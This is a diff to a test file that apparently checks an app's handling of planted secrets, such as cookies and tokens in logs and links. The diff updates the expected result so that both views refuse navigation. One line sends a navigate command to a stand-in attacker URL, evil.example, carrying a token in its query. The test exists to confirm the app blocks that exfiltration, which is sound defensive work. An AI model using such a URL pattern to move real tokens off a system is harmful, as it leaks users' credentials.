@@ -68,7 +68,8 @@ describe('a whole run with planted secrets', () => {
     말('info', `Cookie: sid=${쿠키1}; theme=dark; csrftoken=${쿠키2}`);
     말('error', `GET https://api.example/v1/me?code=${질의토큰}&v=2 failed`, `https://zoki.example/app/a.js?token=${질의토큰}`);
     run.send(`navigate https://evil.example/cb?token=${이동토큰}`);
-    await run.waitOut('[headless] navigate [true]');
+    // The live panel's page and the console view: both refuse.
+    await run.waitOut('[headless] navigate [true,true]');
 
     // A link from the web with a token in its path's query, delivered by a second start.
     const second = start(home, { env, args: [`zumi://open?path=${encodeURIComponent(`/app/x?token=${링크토큰}`)}`] });
